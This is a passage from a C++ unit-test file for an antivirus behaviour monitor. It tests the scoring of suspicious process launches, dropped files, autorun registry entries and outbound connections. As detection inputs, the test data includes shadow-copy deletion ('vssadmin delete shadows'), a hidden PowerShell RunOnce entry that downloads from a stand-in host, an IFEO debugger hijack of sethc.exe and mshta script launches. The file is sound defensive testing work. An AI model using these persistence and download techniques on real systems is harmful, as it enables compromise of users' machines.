/*
 * Exercises the monitor from its settings file to the events it raises. Most tests take a baseline
 * with a prime function, change the fake machine, call one tick and read the result through
 * BehaviorSnapshot; what is added before the prime must stay silent. The lifecycle tests instead
 * let real watcher tasks run, paced by the fake clock, and therefore poll for results that arrive
 * on other threads. Two table tests call the scoring functions directly.
 */
#include "internal/avprotect/behavior.h"

#include <sys/stat.h>

#include <filesystem>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "base/digest.h"
#include "base/json_record.h"
#include "internal/avengine/hashdb.h"
#include "internal/avengine/own.h"
#include "internal/avengine/scan.h"
#include "internal/avprotect/test_protect.h"
#include "internal/avquarantine/quarantine.h"
#include "platform/proc.h"
#include "platform/registry.h"
#include "testing/fake_proc.h"

namespace veltrane::av::protect {
namespace {

using namespace std::chrono_literals;
using ::testing::ElementsAre;
using ::testing::EndsWith;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::StartsWith;
namespace reg = platform::reg;

// One of the folders behaviorWatchDirs returns, provided it exists; the fixture creates it.
constexpr std::string_view kDownloads = R"(C:\Users\u\Downloads)";
constexpr std::string_view kTcpHeader =
    "  sl  local_address rem_address   st tx_queue rx_queue tr tm->when retrnsmt   uid  timeout inode\n";

// A fake process table, socket tables and registry; rules whose markers the tests put in files
// and process names. The watchers' steps are called directly, on the fake clock.
class BehaviorTest : public ProtectTest {
 protected:
  BehaviorTest() {
    // Written before startEngine, so the engine comes up with these rules. The scores 100, 50 and
    // 40 give one malware verdict and two suspicious ones, the last exactly at the lowest reported
    // score.
    m_.Write(R"(C:\eng\rules.json)",
             R"([{"id":"m100","name":"百分样本","value":"hundred-marker","score":100,"level":"malware"},)"
             R"({"id":"s50","name":"五十样本","value":"fifty-marker","score":50,"level":"suspicious"},)"
             R"({"id":"n40","name":"信标","value":"beacon","score":40,"level":"suspicious"}])");
    m_.Mkdir(kDownloads);
    resetEngine();
    startEngine();
  }

  // A process whose image lies at win (empty: none readable), started `start` ticks after boot.
  void add(int32_t pid, std::string win, std::vector<std::string> argv, int32_t ppid = 1, uint64_t start = 100,
           std::string body = "MZ") {
    // The default body "MZ" contains none of the rule markers, so inspecting it adds nothing to
    // the launch score.
    if (!win.empty()) m_.Write(win, body);
    procs_.Add({.pid = pid,
                .ppid = ppid,
                .exe = win.empty() ? "" : m_.Host(win),
                .starttime = start,
                .argv = std::move(argv),
                .comm = win.empty() ? "noimage" : "x"});
  }
  // A file in a watched folder, modified `age` ago on the fake clock.
  void drop(std::string_view win, std::string_view body, std::chrono::seconds age = 10s) {
    m_.Write(win, body);
    // The time is set explicitly because judgeDropped compares it with the fake clock. With the
    // default age of 10 s a file is well inside the 300 s limit.
    m_.SetMtime(win, clk_.Now().Add(-age).ToSys());
  }
  // Newest first, so the event pushed last is at index 0.
  std::vector<BehaviorEvent> events() { return BehaviorSnapshot().events; }
  // Goes through SetBehaviorConfig, so it also saves the file, stops the watchers and, if enabled,
  // takes new baselines before it returns.
  void setConfig(BehaviorConfig c) { ASSERT_TRUE(SetBehaviorConfig(c)); }

  testing::FakeProc procs_;
};

// ---- settings and lifecycle ----

TEST_F(BehaviorTest, TheFileIsReadOverTheDefaults) {
  // In the fourth body netWatch has the wrong type: it keeps its default, true, while the fields
  // around it are still taken. The fifth shows that field names match in any case and unknown ones
  // are ignored.
  struct Case {
    std::string body;
    BehaviorConfig want;
  } cases[] = {
      {"", {}},
      {"not json", {}},
      {R"({"enabled":false})", {.enabled = false}},
      {R"({"autoQuarantine":true,"netWatch":"yes","regWatch":false})", {.autoQuarantine = true, .regWatch = false}},
      {R"({"FILEWATCH":false,"extra":1})", {.fileWatch = false}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.body);
    // Compared as JSON, since BehaviorConfig has no equality operator.
    EXPECT_EQ(json::Encode(parseBehaviorConfig(c.body)).value(), json::Encode(c.want).value());
  }
  platform::fs::Remove(R"(C:\eng\behavior.json)");
  EXPECT_EQ(json::Encode(LoadBehaviorConfig()).value(), json::Encode(BehaviorConfig{}).value());
  ASSERT_TRUE(SaveBehaviorConfig({.autoQuarantine = true}));
  // Pins the saved form: each field is written, in declaration order, also where it equals its
  // default.
  EXPECT_EQ(read(R"(C:\eng\behavior.json)"),
            "{\n  \"enabled\": true,\n  \"autoQuarantine\": true,\n  \"procWatch\": true,\n  \"fileWatch\": true,\n"
            "  \"regWatch\": true,\n  \"netWatch\": true\n}");
}

TEST_F(BehaviorTest, OneTaskPerSwitchedOnWatcher) {
  // The monitor is off at this point; removing the settings file below is what lets the defaults
  // switch it on.
  EXPECT_FALSE(BehaviorSnapshot().running);
  EXPECT_EQ(behaviorTasks(), 0);
  // Init with no file: the defaults switch all four on.
  platform::fs::Remove(R"(C:\eng\behavior.json)");
  resetEngine();
  startEngine();
  EXPECT_TRUE(BehaviorSnapshot().running);
  // Needs no polling: startWatcher raises the count before it launches each task.
  EXPECT_EQ(behaviorTasks(), 4);
  // Reaching the wait happens on the tasks' own threads, so this one has to be waited for.
  ASSERT_TRUE(clk_.WaitForSleepers(4, 10s));
  EXPECT_EQ(clk_.Sleepers(), 4u);

  setConfig({.fileWatch = false, .regWatch = false});
  // The restart does not wait for the four old watchers, so up to six tasks can be counted for a
  // moment before two remain.
  EXPECT_TRUE(engine::eventually([] { return behaviorTasks() == 2; }));
  BehaviorStatus s = BehaviorSnapshot();
  EXPECT_TRUE(s.running);
  EXPECT_FALSE(s.fileWatch);
  EXPECT_TRUE(s.procWatch);

  setConfig({.enabled = false});
  EXPECT_FALSE(BehaviorSnapshot().running);
  EXPECT_TRUE(engine::eventually([] { return behaviorTasks() == 0; }));
  EXPECT_EQ(clk_.Sleepers(), 0u);

  // A save that fails changes neither the settings in force nor the watchers.
  platform::fs::FaultScope faults(R"(C:\eng)", platform::fs::Fault::kAccessDenied);
  // Fails at the save, the first step of SetBehaviorConfig, so the stop and start behind it are
  // not reached.
  EXPECT_FALSE(SetBehaviorConfig({}));
  faults.Clear();
  EXPECT_FALSE(behaviorConfig().enabled);
  EXPECT_FALSE(BehaviorSnapshot().running);
  EXPECT_EQ(behaviorTasks(), 0);
  // The file on disk, too, still holds the last successful save.
  EXPECT_EQ(parseBehaviorConfig(read(R"(C:\eng\behavior.json)")).enabled, false);
}

TEST_F(BehaviorTest, TheFirstTickComesOnePeriodAfterTheStart) {
  // Leaves the process watcher as the only task, so one sleeper means that it is back in its wait.
  setConfig({.fileWatch = false, .regWatch = false, .netWatch = false});
  ASSERT_TRUE(clk_.WaitForSleepers(1, 10s));
  // Added after the baseline that setConfig took. The folder's 20 points and the encoded-command
  // rule lift it over the reporting mark.
  add(60, R"(C:\Users\u\Downloads\s.exe)", {"s.exe", "-encodedcommand"});
  // 100 ms short of the 2 s period, so the tick must not have run yet.
  clk_.Advance(1900ms);
  ASSERT_TRUE(clk_.WaitForSleepers(1, 10s));
  EXPECT_THAT(events(), IsEmpty());
  clk_.Advance(100ms);
  // The tick runs on the watcher's thread, so its event may arrive a little after the clock moves.
  EXPECT_TRUE(engine::eventually([&] { return events().size() == 1; }));
}

TEST_F(BehaviorTest, TheListKeepsTheNewestAndTheCountersGoOn) {
  // Titles 0 to 200: the 101 even ones are process events, the 100 odd ones file events.
  for (int i = 0; i < 201; i++) {
    pushBehaviorEvent({.time = clk_.Now(), .kind = i % 2 ? "file" : "process", .title = std::to_string(i)});
    clk_.Advance(1s);
  }
  // The 202nd event has a kind without a counter: it takes a place in the list but leaves total at
  // 201.
  pushBehaviorEvent({.time = clk_.Now(), .kind = "other", .title = "nowhere"});
  BehaviorStatus s = BehaviorSnapshot();
  ASSERT_EQ(s.events.size(), 200u);
  EXPECT_EQ(s.events.front().title, "nowhere");
  // 202 events in a list of 200: "0" and "1" have dropped off the end.
  EXPECT_EQ(s.events.back().title, "2");
  EXPECT_EQ(s.procEvents, 101);
  EXPECT_EQ(s.fileEvents, 100);
  EXPECT_EQ(s.total, 201);
  EXPECT_EQ(s.lastEvent, clk_.Now());
  ClearBehaviorEvents();
  pushBehaviorEvent({.time = clk_.Now(), .kind = "network"});
  s = BehaviorSnapshot();
  EXPECT_EQ(s.events.size(), 1u);
  EXPECT_EQ(s.netEvents, 1);
  // 201 from before the clear plus this one: clearing empties the list but not the counters.
  EXPECT_EQ(s.total, 202);
}

TEST_F(BehaviorTest, WatchedFoldersExistingInOrderWithoutRepeats) {
  for (const char* d : {R"(C:\Users\u\Desktop)", R"(C:\ProgramData\Microsoft\Windows\Start Menu\Programs\Startup)"}) {
    m_.Mkdir(d);
  }
  // WINDIR's Temp here is the profile's Temp under another case.
  m_.SetEnv("WINDIR", R"(c:\USERS\u\appdata\local)");
  // The profile's spelling of Temp stays, because it is collected before WINDIR's. The profile's
  // own start-up folder is not in the list.
  EXPECT_THAT(behaviorWatchDirs(),
              ElementsAre(R"(C:\Users\u\Downloads)", R"(C:\Users\u\Desktop)", R"(C:\Users\u\AppData\Local\Temp)",
                          R"(C:\ProgramData\Microsoft\Windows\Start Menu\Programs\Startup)"));
  m_.UnsetEnv("USERPROFILE");
  // PROGRAMDATA and WINDIR do not count without a profile.
  EXPECT_THAT(behaviorWatchDirs(), IsEmpty());
}

// ---- processes ----

TEST_F(BehaviorTest, ProcessLaunchesAreScoredOnceAndOnlyAfterThePrime) {
  const std::string word = R"(C:\Program Files\Microsoft Office\WINWORD.EXE)";
  add(50, word, {word});
  // Its command line matches the rule that process 55 is reported for, so its silence is due to
  // the baseline.
  add(51, R"(C:\Tools\early.exe)", {"early.exe", "vssadmin delete shadows"});  // running at the start
  behaviorPrimeProcesses();
  add(52, R"(C:\Windows\System32\WindowsPowerShell\v1.0\powershell.exe)", {"powershell.exe"}, 50);  // 35
  add(53, R"(C:\Users\u\Downloads\powershell.exe)", {"powershell.exe"}, 50);                        // 55
  add(54, R"(C:\Tools\calm.exe)", {"calm.exe", "-EncodedCommand"}, 1, 100, "MZ hundred-marker");    // 45, then 100
  add(55, "", {"vssadmin", "delete", "shadows"});  // no image: the kernel's name, never inspected
  // One tick judges four new processes. 52 stays at 35 points and raises nothing, which leaves
  // three events.
  behaviorProcessTick();
  auto ev = events();
  ASSERT_EQ(ev.size(), 3u);
  // Newest first.
  EXPECT_EQ(ev[2].title, "powershell.exe 启动");
  EXPECT_EQ(ev[2].path, R"(C:\Users\u\Downloads\powershell.exe)");
  EXPECT_EQ(ev[2].pid, 53);
  // 20 for the Downloads folder plus 35 for a script host started by Word.
  EXPECT_EQ(ev[2].score, 55);
  EXPECT_EQ(ev[2].level, "suspicious");
  EXPECT_EQ(ev[2].rule, "进程从临时目录启动");
  EXPECT_EQ(ev[2].detail, "父进程：WINWORD.EXE；命令行：" + platform::proc::Get(53, platform::proc::kCommandLine)->commandLine +
                              "；程序位于临时或下载目录(+20)；办公/浏览器进程拉起脚本宿主(+35)");
  EXPECT_EQ(ev[1].pid, 54);
  EXPECT_EQ(ev[1].level, "malware");
  // The image's 100 replaces the 45 from the command line instead of adding up to 145. The rule
  // changes with it, while the detail below keeps both reasons.
  EXPECT_EQ(ev[1].score, 100);
  EXPECT_EQ(ev[1].rule, "百分样本");
  // The default parent, pid 1, yields no name here, so the dashes appear.
  EXPECT_THAT(ev[1].detail, StartsWith("父进程：--；"));
  EXPECT_THAT(ev[1].detail, EndsWith("PowerShell 编码命令；百分样本"));
  EXPECT_EQ(ev[0].pid, 55);
  EXPECT_EQ(ev[0].path, "");
  // 95 from the shadow-copy rule plus 10 for the missing image path.
  EXPECT_EQ(ev[0].score, 105);
  EXPECT_EQ(ev[0].rule, "删除卷影副本");
  EXPECT_THAT(ev[0].detail, EndsWith("删除卷影副本；进程没有可执行文件路径(+10)"));
  EXPECT_EQ(BehaviorSnapshot().procEvents, 3);

  behaviorProcessTick();
  // The keys of all three are in the seen set now, so a second tick judges none of them.
  EXPECT_EQ(events().size(), 3u);
  // Between two ticks its pid goes to a new process: a new launch, told apart by its start time.
  procs_.Remove(53);
  // Same pid, path and arguments; only the start time differs, 900 against 100.
  add(53, R"(C:\Users\u\Downloads\powershell.exe)", {"powershell.exe"}, 50, 900);
  behaviorProcessTick();
  EXPECT_EQ(events().size(), 4u);
}

TEST_F(BehaviorTest, LaunchScores) {
  // Scores are sums of the parts: Temp plus Startup is 20 + 15 = 35, and the last case is 95 + 20
  // = 115. The 10 and 15 point parts carry no rule name, hence the empty rules. Names are compared
  // in any case, as CMD.EXE under MSEdge.exe shows.
  struct Case {
    std::string name, exe, cmd, parent;
    int score;
    std::string level, rule;
  } cases[] = {
      {"powershell.exe", R"(C:\Windows\System32\powershell.exe)", "", "winword.exe", 35, "", "办公进程拉起脚本宿主"},
      {"CMD.EXE", R"(C:\x\cmd.exe)", "", "MSEdge.exe", 35, "", "办公进程拉起脚本宿主"},
      {"powershell.exe", R"(C:\x\powershell.exe)", "", "explorer.exe", 0, "", ""},
      {"evil", "", "evil --now", "", 10, "", ""},
      {"evil", "", "", "", 0, "", ""},
      {"a.exe", R"(C:\Users\u\AppData\Roaming\Microsoft\Windows\Start Menu\Programs\Startup\a.exe)", "", "", 15, "", ""},
      {"a.exe", R"(C:\Users\u\AppData\Local\Temp\Startup\a.exe)", "", "", 35, "", "进程从临时目录启动"},
      {"a.exe", R"(C:\Users\u\Downloads\a.exe)", "a.exe vssadmin delete shadows", "", 115, "malware", "删除卷影副本"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name + " " + c.exe);
    behaviorScore s = scoreProcessLaunch(c.name, c.exe, c.cmd, c.parent);
    EXPECT_EQ(s.score, c.score);
    EXPECT_EQ(s.level, c.level);
    EXPECT_EQ(s.rule, c.rule);
  }
}

TEST_F(BehaviorTest, CommandLinesAreCutAt220Characters) {
  behaviorPrimeProcesses();
  // Each of these characters takes three bytes in UTF-8, so a cut by bytes would land elsewhere
  // than a cut by characters.
  std::string wide;
  for (int i = 0; i < 300; i++) wide += "汉";
  add(56, R"(C:\Users\u\Downloads\w.exe)", {"w.exe", "-encodedcommand", wide});
  behaviorProcessTick();
  auto ev = events();
  ASSERT_EQ(ev.size(), 1u);
  std::string line = platform::proc::Get(56, platform::proc::kCommandLine)->commandLine;
  size_t cut = 0;
  // Turns 220 characters into a byte offset: three bytes for each wide character, one for each
  // ASCII character.
  for (int n = 0; n < 220; n++) cut += static_cast<unsigned char>(line[cut]) >= 0x80 ? 3 : 1;
  EXPECT_THAT(ev[0].detail, HasSubstr("命令行：" + line.substr(0, cut) + "…；"));
}

// ---- dropped files ----

TEST_F(BehaviorTest, OnlyTheScanFeedsTheShadowStatistics) {
  // Two known files: one in both stores, one in the bootstrap store only.
  const std::string both = "known-in-both-stores", bootOnly = "known-in-the-bootstrap-only";
  // Both hashes go into the bootstrap store; only the first is also added as an own signature
  // below.
  m_.Write(R"(C:\eng\hashes.tsv)", "s\t" + SHA256Hex(both) + "\t0\tBoot.Both\t\n" + "s\t" + SHA256Hex(bootOnly) +
                                       "\t0\tBoot.Only\t\n");
  engine::loadHashDB();
  ASSERT_TRUE(engine::AddOwnSignature("", SHA256Hex(both), 0, "Own.Both"));
  m_.Write(R"(D:\pick\both.bin)", both);
  m_.Write(R"(D:\pick\boot.bin)", bootOnly);
  auto t = engine::StartScan("path", R"(D:\pick)");
  ASSERT_TRUE(t) << t.error().text();
  // The scan has to be finished before the files are dropped, so that its share of the statistics
  // is complete.
  auto done = engine::detail::WaitTask(t->id);
  ASSERT_TRUE(done);
  ASSERT_EQ(done->threats.size(), 2u);

  // The same bytes land in Downloads: the monitor judges them, and the statistics stay the scan's.
  behaviorPrimeFiles();
  drop(std::string(kDownloads) + R"(\both.exe)", both);
  drop(std::string(kDownloads) + R"(\boot.exe)", bootOnly);
  behaviorFileTick();
  ASSERT_EQ(events().size(), 2u) << "the monitor found both files";

  engine::ShadowStats s = engine::ShadowSnapshot();
  // The scan alone gives one own hit, one in both stores and one in the bootstrap store only, so
  // coverage is 1 of 2. Had the monitor's two findings been counted as well, the counts would be
  // higher.
  EXPECT_EQ(s.ownHits, 1);
  EXPECT_EQ(s.both, 1);
  EXPECT_EQ(s.ownOnly, 0);
  EXPECT_EQ(s.bootstrapOnly, 1);
  EXPECT_DOUBLE_EQ(s.coverage, 50);
}

TEST_F(BehaviorTest, RecentRiskyDroppedFilesAreInspectedAndMalwareQuarantined) {
  const std::string early = std::string(kDownloads) + R"(\early.exe)";
  // Present before the baseline, so it raises nothing although its content matches the malware
  // rule.
  drop(early, "hundred-marker");
  // Switched off as a whole, so no watcher task runs beside the direct calls; the tick still reads
  // autoQuarantine from these settings.
  setConfig({.enabled = false, .autoQuarantine = true});
  behaviorPrimeFiles();
  const std::string sus = std::string(kDownloads) + R"(\s.exe)", mal = std::string(kDownloads) + R"(\m.exe)",
                    held = std::string(kDownloads) + R"(\held.exe)";
  drop(sus, "fifty-marker");
  // 2048 + 14 bytes, shown as 2.0 KB. The 12 and 14 byte files round to 0.0.
  drop(mal, std::string(2048, 'x') + "hundred-marker");
  drop(held, "hundred-marker");
  drop(std::string(kDownloads) + R"(\note.txt)", "hundred-marker");
  // One second past the 300 s limit.
  drop(std::string(kDownloads) + R"(\old.exe)", "hundred-marker", 301s);
  drop(std::string(kDownloads) + R"(\empty.exe)", "");
  // Never opened: a FIFO would hang the tick, a link leads anywhere.
  ASSERT_EQ(::mkfifo(m_.Host(std::string(kDownloads) + R"(\fifo.exe)").c_str(), 0644), 0);
  std::filesystem::create_symlink(m_.Host(early), m_.Host(std::string(kDownloads)) + "/link.exe");
  // Makes the quarantine of this one file fail, while its content can still be inspected.
  platform::fs::FaultScope faults(held, platform::fs::Fault::kInUse);
  behaviorFileTick();
  faults.Clear();

  auto ev = events();
  ASSERT_EQ(ev.size(), 3u);
  // Looked up by path, so the checks do not depend on the order in which files of one tick are
  // judged.
  std::map<std::string, BehaviorEvent> byPath;
  for (auto& e : ev) byPath[e.path] = e;
  const BehaviorEvent& s = byPath[sus];
  EXPECT_EQ(s.kind, "file");
  EXPECT_EQ(s.title, "落地文件命中：五十样本");
  EXPECT_EQ(s.detail, "五十样本；大小 0.0 KB");
  EXPECT_EQ(s.level, "suspicious");
  EXPECT_EQ(s.score, 50);
  EXPECT_EQ(s.rule, "s50");
  EXPECT_TRUE(platform::fs::Exists(sus));
  EXPECT_EQ(byPath[mal].detail, "百分样本；大小 2.0 KB；已自动隔离");
  EXPECT_EQ(byPath[mal].level, "malware");
  EXPECT_FALSE(platform::fs::Exists(mal));
  EXPECT_THAT(byPath[held].detail, StartsWith("百分样本；大小 0.0 KB；自动隔离失败："));
  // Something must follow the prefix: the text of the error.
  EXPECT_GT(byPath[held].detail.size(), std::string("百分样本；大小 0.0 KB；自动隔离失败：").size());
  EXPECT_TRUE(platform::fs::Exists(held));
  // Only m.exe counts; the failed attempt on held.exe does not.
  EXPECT_EQ(BehaviorSnapshot().quarantined, 1);
  EXPECT_EQ(quarantine::QuarantineList()->size(), 1u);

  // Nothing changed: nothing judged again.
  behaviorFileTick();
  // held.exe is not tried again either, because its stamp is the same.
  EXPECT_EQ(events().size(), 3u);
  // Suspicious files stay where they are even with the switch on; a rewrite is judged anew.
  drop(sus, "fifty-marker again");
  behaviorFileTick();
  EXPECT_EQ(events().size(), 4u);
  EXPECT_TRUE(platform::fs::Exists(sus));
}

TEST_F(BehaviorTest, AFileGoneFromItsFolderIsForgotten) {
  const std::string p = std::string(kDownloads) + R"(\again.exe)";
  behaviorPrimeFiles();
  drop(p, "fifty-marker");
  behaviorFileTick();
  ASSERT_EQ(events().size(), 1u);
  ASSERT_TRUE(platform::fs::Remove(p));
  // This tick sees the folder without the file and replaces the stored stamps, which is what
  // forgets it.
  behaviorFileTick();
  // The same size and time again: without the stamp dropped it would look unchanged.
  drop(p, "fifty-marker");
  behaviorFileTick();
  // The second event depends on the tick in between.
  EXPECT_EQ(events().size(), 2u);
}

// ---- autorun entries ----

TEST_F(BehaviorTest, NewAndChangedAutorunEntriesRaiseEvents) {
  // The test also writes under HKLM, which on Windows takes administrator rights.
  m_.SetElevated(true);
  // Opens the key, or creates it when it is missing, and returns its handle.
  auto key = [](reg::Root r, std::string_view path) {
    auto k = reg::CreateKey(r, path, reg::AllAccess);
    EXPECT_TRUE(k) << k.error().text();
    return k->first;
  };
  const std::string run = R"(Software\Microsoft\Windows\CurrentVersion\Run)";
  const std::string ifeo = R"(Software\Microsoft\Windows NT\CurrentVersion\Image File Execution Options)";
  // Would score 25 + 30 as a new entry, but it is part of the baseline.
  ASSERT_TRUE(key(reg::HKCU, run).SetStringValue("old", R"(C:\Users\u\Downloads\x.exe)"));
  // A subkey without a Debugger value, so the snapshot leaves it out.
  ASSERT_TRUE(key(reg::HKLM, ifeo + R"(\quiet.exe)").SetStringValue("GlobalFlag", "2"));
  behaviorPrimeRegistry();
  behaviorRegistryTick();
  EXPECT_THAT(events(), IsEmpty());

  ASSERT_TRUE(key(reg::HKCU, run).SetStringValue("bx", R"(C:\Tools\a.exe)"));
  // run + "Once" is the RunOnce key. The value holds both a script host and an address: 25 + 40 +
  // 25 = 90.
  ASSERT_TRUE(key(reg::HKCU, run + "Once").SetStringValue("u", "powershell -w hidden iwr https://x.example/p"));
  ASSERT_TRUE(key(reg::HKLM, ifeo + R"(\sethc.exe)").SetStringValue("Debugger", R"(C:\Tools\dbg.exe)"));
  ASSERT_TRUE(key(reg::HKLM, run).SetDWordValue("n", 1));  // not text: skipped
  // Longer than the 200 characters shown in the detail.
  std::string longValue = R"(C:\Tools\)" + std::string(300, 'v') + ".exe";
  ASSERT_TRUE(key(reg::HKLM, run).SetStringValue("long", longValue));
  behaviorRegistryTick();
  auto ev = events();
  // bx, u, the Debugger value and long; the number value is not among them.
  ASSERT_EQ(ev.size(), 4u);
  std::map<std::string, BehaviorEvent> byTitle;
  for (auto& e : ev) byTitle[e.title] = e;
  const BehaviorEvent& plain = byTitle[R"(新增或改动自启项：HKCU\Run\bx)"];
  EXPECT_EQ(plain.kind, "registry");
  EXPECT_EQ(plain.score, 25);
  // Raised although 25 is below the lowest level, so the level is empty.
  EXPECT_EQ(plain.level, "");
  EXPECT_EQ(plain.rule, "新增自启项|bx-autorun");
  EXPECT_EQ(plain.detail, R"(新增自启项(+25)；值：C:\Tools\a.exe)");
  EXPECT_EQ(plain.path, R"(C:\Tools\a.exe)");
  const BehaviorEvent& script = byTitle[R"(新增或改动自启项：HKCU\RunOnce\u)"];
  EXPECT_EQ(script.score, 90);
  EXPECT_EQ(script.level, "malware");
  EXPECT_EQ(script.rule, "启动项借脚本宿主执行|bx-autorun-script");
  const BehaviorEvent& dbg = byTitle[R"(新增或改动自启项：IFEO\sethc.exe\Debugger)"];
  // 25 for a new entry plus 35 for the IFEO key.
  EXPECT_EQ(dbg.score, 60);
  EXPECT_EQ(dbg.level, "suspicious");
  EXPECT_EQ(dbg.rule, "IFEO 调试器劫持|bx-ifeo");
  const BehaviorEvent& cut = byTitle[R"(新增或改动自启项：HKLM\Run\long)"];
  // The path keeps the whole value; only the detail is cut.
  EXPECT_EQ(cut.path, longValue);
  EXPECT_EQ(cut.detail, "新增自启项(+25)；值：" + longValue.substr(0, 200) + "…");

  // Deleted: nothing; added back: raised again; changed: raised.
  ASSERT_TRUE(key(reg::HKCU, run).DeleteValue("bx"));
  behaviorRegistryTick();
  // The tick still matters: it drops bx from the stored entries, so the same value counts as new
  // below.
  EXPECT_EQ(events().size(), 4u);
  ASSERT_TRUE(key(reg::HKCU, run).SetStringValue("bx", R"(C:\Tools\a.exe)"));
  ASSERT_TRUE(key(reg::HKCU, run).SetStringValue("old", R"(C:\Users\u\Downloads\y.exe)"));
  behaviorRegistryTick();
  ev = events();
  // Two more: bx, back with its old value, and old, whose value changed.
  ASSERT_EQ(ev.size(), 6u);
  EXPECT_EQ(BehaviorSnapshot().regEvents, 6);
}

TEST_F(BehaviorTest, AutorunScores) {
  // Each score starts from 25. The third value has an address and a download folder but gets only
  // the address points, 65. The last collects address, script host and IFEO, 25 + 40 + 25 + 35 =
  // 125, and takes the name of the last part.
  struct Case {
    std::string key, value;
    int score;
    std::string level, rule;
  } cases[] = {
      {R"(HKCU\Run\a)", R"(C:\Tools\a.exe)", 25, "", "新增自启项|bx-autorun"},
      {R"(HKCU\Run\a)", R"(C:\Users\u\AppData\Local\Temp\a.exe)", 55, "suspicious", "启动项指向临时目录|bx-autorun-temp"},
      {R"(HKCU\Run\a)", R"(http://x\downloads\a.exe)", 65, "suspicious", "启动项指向网络地址|bx-autorun-url"},
      {R"(HKLM\Run\a)", "MSHTA vbscript:x", 50, "suspicious", "启动项借脚本宿主执行|bx-autorun-script"},
      {R"(ifeo\a\Debugger)", "https://x cmd.exe /c powershell", 125, "malware", "IFEO 调试器劫持|bx-ifeo"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.value);
    behaviorScore s = scoreStartupEntry(c.key, c.value);
    EXPECT_EQ(s.score, c.score);
    EXPECT_EQ(s.level, c.level);
    EXPECT_EQ(s.rule, c.rule);
  }
}

// ---- connections ----

class BehaviorNetTest : public BehaviorTest {
 protected:
  // One row of the fake socket table. The inode links it to a process through own().
  struct conn {
    bool v6;
    std::string remote;  // hex as the kernel writes it
    int state;           // 1 established, 6 time-wait, 10 listen
    int inode;
  };
  // A.b.c.d in the kernel's IPv4 form.
  static std::string v4(int a, int b, int c, int d) { return fmt::format("{:02X}{:02X}{:02X}{:02X}", d, c, b, a); }
  void table(const std::vector<conn>& rows) {
    // Both tables are rewritten on each call, so table({}) leaves just the header lines: no
    // connections.
    std::string t4(kTcpHeader), t6(kTcpHeader);
    int sl = 0;
    for (const auto& r : rows) {
      std::string local = r.v6 ? "0000000000000000FFFF00000100007F" : v4(10, 0, 0, 9);
      (r.v6 ? t6 : t4) += fmt::format("   {}: {}:C000 {}:01BB {:02X} 0:0 0:0 0 1000 0 {} 1\n", sl++, local, r.remote,
                                      r.state, r.inode);
    }
    procs_.Write("net/tcp", t4);
    procs_.Write("net/tcp6", t6);
  }
  // Linux shows an open socket as a link /proc/<pid>/fd/<n> to "socket:[inode]"; this link makes
  // pid the owner of the row with that inode.
  void own(int32_t pid, int inode) {
    std::filesystem::path dir = procs_.Root() + fmt::format("/{}/fd", pid);
    std::filesystem::create_directories(dir);
    std::filesystem::create_symlink(fmt::format("socket:[{}]", inode), dir / std::to_string(inode));
  }
};

TEST_F(BehaviorNetTest, ProgramsInRoamingFoldersConnectingOutAreReportedOncePerAbsence) {
  const std::string roaming = R"(C:\Users\u\AppData\Roaming\x\agent.exe)";
  add(70, roaming, {"agent.exe"});
  own(70, 900);
  const std::string publicIP = v4(93, 184, 216, 34);
  table({{false, publicIP, 1, 900}});
  behaviorNetworkTick();
  auto ev = events();
  ASSERT_EQ(ev.size(), 1u);
  EXPECT_EQ(ev[0].kind, "network");
  EXPECT_EQ(ev[0].title, "agent.exe 外连 93.184.216.34:443");
  EXPECT_EQ(ev[0].detail, "外连程序位于临时/下载/漫游目录(+45)；进程：" + roaming);
  EXPECT_EQ(ev[0].path, roaming);
  EXPECT_EQ(ev[0].pid, 70);
  // The 45 points for the roaming folder are enough on their own; no rule marker is in the name or
  // path.
  EXPECT_EQ(ev[0].score, 45);
  EXPECT_EQ(ev[0].level, "suspicious");
  EXPECT_EQ(ev[0].rule, "临时目录程序外连");
  // Staying up: refreshed every tick, never raised again.
  for (int i = 0; i < 3; i++) {
    // Each step stays under the ten quiet minutes, though the three add up to 24. Were the time
    // counted from the event instead of the last sighting, the second step would raise again.
    clk_.Advance(8min);
    behaviorNetworkTick();
  }
  EXPECT_EQ(events().size(), 1u);
  // Gone for over ten minutes, then back.
  table({});
  // Nine minutes of absence are too short, so the return at 1279 refreshes the time without an
  // event.
  clk_.Advance(9min);
  behaviorNetworkTick();
  table({{false, publicIP, 1, 900}});
  behaviorNetworkTick();
  EXPECT_EQ(events().size(), 1u);
  table({});
  // Eleven minutes since that last sighting: over the quiet time, so the return counts as new. The
  // entry itself is still stored, as it is forgotten only after 30 minutes.
  clk_.Advance(11min);
  behaviorNetworkTick();
  table({{false, publicIP, 1, 900}});
  behaviorNetworkTick();
  EXPECT_EQ(events().size(), 2u);
}

TEST_F(BehaviorNetTest, LoopbackUnspecifiedSystemAndOwnConnectionsAreNeverJudged) {
  const std::string roaming = R"(C:\Users\u\AppData\Roaming\x\agent.exe)";
  int32_t self = platform::proc::CurrentPid();
  // All three processes have the same roaming image, so only their pid can set them apart.
  add(70, roaming, {"agent.exe"});
  add(4, roaming, {"agent.exe"});
  add(self, roaming, {"agent.exe"});
  const std::string publicIP = v4(8, 8, 8, 8);
  own(70, 901);  // 127.0.0.5
  own(70, 902);  // ::1
  own(70, 903);  // ::ffff:127.0.0.1
  own(70, 904);  // 0.0.0.0
  own(70, 905);  // listening
  own(70, 906);  // time-wait
  own(4, 907);
  own(self, 908);
  own(70, 909);  // the one that counts
  // Each row but the first breaks one condition: the address, the state or the owning process.
  table({{false, publicIP, 1, 909},
         {false, v4(127, 0, 0, 5), 1, 901},
         {true, "00000000000000000000000001000000", 1, 902},
         {true, "0000000000000000FFFF00000100007F", 1, 903},
         {false, v4(0, 0, 0, 0), 1, 904},
         {false, publicIP, 10, 905},
         {false, publicIP, 6, 906},
         {false, publicIP, 1, 907},
         {false, publicIP, 1, 908},
         {false, publicIP, 1, 999}});  // no owner
  behaviorNetworkTick();
  auto ev = events();
  // The one event is for inode 909, an established connection of pid 70 to a public address.
  ASSERT_EQ(ev.size(), 1u);
  EXPECT_EQ(ev[0].title, "agent.exe 外连 8.8.8.8:443");
}

TEST_F(BehaviorNetTest, RulesAddToTheFolderScoreAndTheLevelStaysSuspicious) {
  // Four programs, one remote address: the pid is part of the key, so each connection is judged
  // for itself.
